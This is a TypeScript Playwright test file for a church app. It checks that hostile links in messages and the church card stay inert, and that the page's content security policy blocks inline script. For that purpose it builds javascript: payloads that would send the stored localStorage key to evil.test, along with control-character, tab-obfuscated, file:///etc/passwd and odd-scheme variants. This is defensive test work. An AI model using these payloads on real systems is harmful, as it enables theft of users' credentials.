// Links the church sends (a message's "Links", the church card's links) are decided on the address
// as the browser reads it: whatever they hold, tapping one runs nothing and sends nothing away;
// the app's own addresses move inside the app. And every screen runs under the page's policy.
import { describe, expect, inject } from 'vitest';
import type { Page } from 'playwright-core';
import { test } from './support/test';
import { expectLoginScreen, logInAs, visible, followAppLink, logInListening } from './support/vemtra';
import { sendPush } from './support/api';

declare global {
  interface Window {
    /**
     * Written by the init script in `watchViolations` and read back through `violacoes`; both run
     * inside the browser, and this declaration lets their callbacks compile.
     */
    __violacoes: string[];
  }
}

const EVIL = 'http://evil.test';
/**
 * Builds a script address that, if it ran, would request EVIL with the stored key. `n` ends up in
 * the query, so a recorded request names the link that fired: `steal('08')` ends in `&n=08`. Going
 * through `parent` also works from inside a frame, and in a top window `parent` is the window
 * itself.
 */
const steal = (n: string) => `javascript:fetch('${EVIL}/?k='+parent.localStorage.vemtraKey+'&n=${n}')`;

/** Addresses that must stay inert, each with the label its link shows. */
const HOSTIS = [
  { nome: 'Controle 00', url: `\u0000${steal('00')}` },
  { nome: 'Controle 01', url: `\u0001${steal('01')}` },
  { nome: 'Controle 08', url: `\u0008${steal('08')}` },
  { nome: 'Controle 1F', url: `\u001f${steal('1f')}` },
  { nome: 'Brancos e tab', url: ` \t\n java\tscript:${steal('tab').slice('javascript:'.length)}` },
  { nome: 'Arquivo', url: 'file:///etc/passwd' },
  { nome: 'Windows ms-appx', url: 'ms-appx:///www/index.html' },
  { nome: 'Windows x-wmapp0', url: 'x-wmapp0:www/index.html' },
  { nome: 'Windows ghttps', url: 'ghttps://evil.test/' },
  { nome: 'FTP', url: 'ftp://evil.test/boletim.pdf' },
];
const APP_LINK = { nome: 'Aniversariantes do mês', url: '#/app/aniversariantes' };

/**
 * Tests count this dialog to prove that no link was opened in the in-app browser either.
 */
const navegador = (page: Page) => page.getByRole('dialog', { name: 'Navegador' });

/** Dialogs the page opened and requests to any host but the app's, gathered over the test. */
function watch(page: Page): { dialogs: string[]; outside: string[] } {
  const dialogs: string[] = [];
  const outside: string[] = [];
  // `host` includes the port, so a request to another port of the same machine counts as outside.
  const host = new URL(inject('baseUrl')).host;
  // Once a listener is attached, Playwright leaves dialogs to it: without the dismiss, an opened
  // dialog would block the page and the test would hang instead of reporting it.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('request', (r) => {
    // A `data:` address has an empty host and would otherwise be listed as outside.
    if (!r.url().startsWith('data:') && new URL(r.url()).host !== host) outside.push(r.url());
  });
  // Both arrays are live: the listeners keep adding to them, so they mean something only when read
  // after the taps.
  return { dialogs, outside };
}

async function push(body: Record<string, unknown>): Promise<void> {
  // The push must reach exactly one connection. The user has to be logged in and listening before
  // this is called, or the failure shows here and not later as a missing alert.
  expect(await sendPush(inject('baseUrl'), { usuario: 'lider', ...body })).toMatchObject({ conexoes: 1 });
}

describe('links', () => {
  test('hostile links of a message are shown disabled and do nothing when tapped; the app\'s own address stays a link of the app', async ({
    page,
    screenshot,
  }) => {
    // Answers locally, so nothing depends on that host existing. The page still emits its
    // `request` event for a routed address, so `watch` would record it.
    await page.route(`${EVIL}/**`, (route) => route.fulfill({ body: 'roubado' }));
    // Attached before the login, so the whole session has to stay on the app's host, not just the
    // taps.
    const { dialogs, outside } = watch(page);
    await logInListening(page, 'lider');
    // The app's own link travels in the same list, which shows that links are told apart and not
    // all disabled.
    await push({ titulo: 'Links hostis', mensagem: 'Links', conteudo: '<p>Veja os links.</p>', links: [...HOSTIS, APP_LINK] });

    await visible(page, 'ion-alert').getByRole('button', { name: 'Visualizar' }).click();
    const card = visible(page, 'ion-modal.mensagem-popup').locator('.mensagem-card');
    await card.locator('.card-links').waitFor();
    for (const { nome } of HOSTIS) {
      // `count()` does not wait, so this zero means something only because `.card-links` was
      // awaited first. The click on the same label then fails if the text is missing, so an entry
      // that was simply dropped does not pass.
      await expect(card.getByRole('link', { name: nome, exact: true }).count()).resolves.toBe(0);
      await card.getByText(nome, { exact: true }).click();
    }
    await expect(card.getByRole('link', { name: APP_LINK.nome }).getAttribute('href')).resolves.toBe(APP_LINK.url);
    await card.evaluate((el) => el.scrollIntoView());
    await screenshot('links-desativados');

    // Nothing can be awaited when the expected result is that nothing happens; the pause gives a
    // late dialog, request or browser window time to appear.
    await page.waitForTimeout(500);
    expect(await navegador(page).count()).toBe(0);
    expect(dialogs).toEqual([]);
    expect(outside).toEqual([]);
  });

  test('hostile links of the church card do nothing when tapped; its link to a screen of the app opens that screen', async ({ page }) => {
    await page.route(`${EVIL}/**`, (route) => route.fulfill({ body: 'roubado' }));
    // Fetches the real answer and appends the links to it. Passing `response` keeps its status and
    // headers while `json` replaces the body; a church without links starts from an empty list.
    await page.route('**/instituicao/dados?**', async (route) => {
      const response = await route.fetch();
      const dados = (await response.json()) as { links?: unknown[] };
      await route.fulfill({ response, json: { ...dados, links: [...(dados.links ?? []), ...HOSTIS, APP_LINK] } });
    });
    const { dialogs, outside } = watch(page);
    await logInAs(page, 'membro');
    await visible(page, 'a.tile').filter({ hasText: 'MINHA IGREJA' }).click();
    const item = (nome: string) => visible(page, 'ion-item').filter({ hasText: nome });
    // The first appended entry on screen means the altered answer has been drawn.
    await item(HOSTIS[0].nome).waitFor();

    for (const { nome } of HOSTIS) await item(nome).click();
    await page.waitForTimeout(500);
    expect(await navegador(page).count()).toBe(0);
    // The taps must not have moved the app either. This has to come before the tap on APP_LINK,
    // which does leave the screen.
    expect(new URL(page.url()).hash).toBe('#/app/instituicao');
    expect(dialogs).toEqual([]);
    expect(outside).toEqual([]);

    await item(APP_LINK.nome).click();
    await visible(page, '.aniversario-data').first().waitFor();
    expect(new URL(page.url()).hash).toBe(APP_LINK.url);
  });
});

describe('the page policy', () => {
  async function watchViolations(page: Page): Promise<void> {
    await page.addInitScript(() => {
      // Runs at the start of every document, before the page's own scripts, so early violations
      // are caught too. A full page load starts a new, empty list; moves by hash keep it.
      window.__violacoes = [];
      document.addEventListener('securitypolicyviolation', (e) => window.__violacoes.push(`${e.violatedDirective} ${e.blockedURI}`));
    });
  }
  const violacoes = (page: Page) => page.evaluate(() => window.__violacoes);

  async function abrir(page: Page, hash: string, pronto: string): Promise<void> {
    // Moves within the app and waits for `pronto`, a selector that belongs to the target screen,
    // so that its content has been drawn before the next step.
    await followAppLink(page, hash);
    await visible(page, pronto).first().waitFor();
    // Pictures, frames and late chunks of the screen.
    await page.waitForTimeout(400);
  }

  test('every screen runs under it without a violation; the service worker registers; inline script does not run', async ({ page }) => {
    await page.route('https://maps.google.com/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>mapa</p>' }));
    // Init scripts apply only to later loads, so this has to precede `goto`.
    await watchViolations(page);
    const answer = await page.goto('/');
    // Browsers ignore `frame-ancestors` in a meta tag, so it is looked for in the header.
    expect(answer?.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(meta).toContain("script-src 'self'");
    await expectLoginScreen(page);
    // `ready` never rejects: a worker that fails to register shows up as a timeout. The
    // registration cannot be passed out of the page, hence the Boolean.
    await expect(page.evaluate(() => navigator.serviceWorker.ready.then((r) => Boolean(r.active)))).resolves.toBe(true);

    await abrir(page, '#/recuperarAcesso', 'ion-input');
    await logInAs(page, 'lider');
    await abrir(page, '#/app/mensagem', 'button.msg');
    // Opens a message as well, because its card is drawn in a modal that the list alone does not
    // exercise.
    await visible(page, 'button.msg').first().click();
    await visible(page, 'ion-modal .mensagem-card').waitFor();
    await visible(page, 'ion-modal').getByRole('button', { name: 'Voltar' }).click();
    await abrir(page, '#/app/dados', 'ion-item');
    await abrir(page, '#/app/aniversariantes', '.aniversario-data');
    await abrir(page, '#/app/instituicao', '.instituicao-logo');
    await abrir(page, '#/app/instituicao/endereco', 'iframe');
    // The text comes from the stub above, so finding it proves that the policy let the map's frame
    // load.
    await page.frameLocator('iframe').getByText('mapa').waitFor();
    await abrir(page, '#/app/configuracao', 'ion-toggle');
    await abrir(page, '#/app/privacidade', '.politica h2');
    // Read before the next step, which causes violations on purpose.
    expect(await violacoes(page)).toEqual([]);

    // The listener hears what the policy blocks: once for the header's, once for the meta tag's.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__rodou = true';
      document.head.append(script);
    });
    await expect.poll(() => violacoes(page)).toEqual(['script-src-elem inline', 'script-src-elem inline']);
    expect(await page.evaluate(() => 'rodou' in window && (window as { __rodou?: boolean }).__rodou)).toBe(false);
  });
});
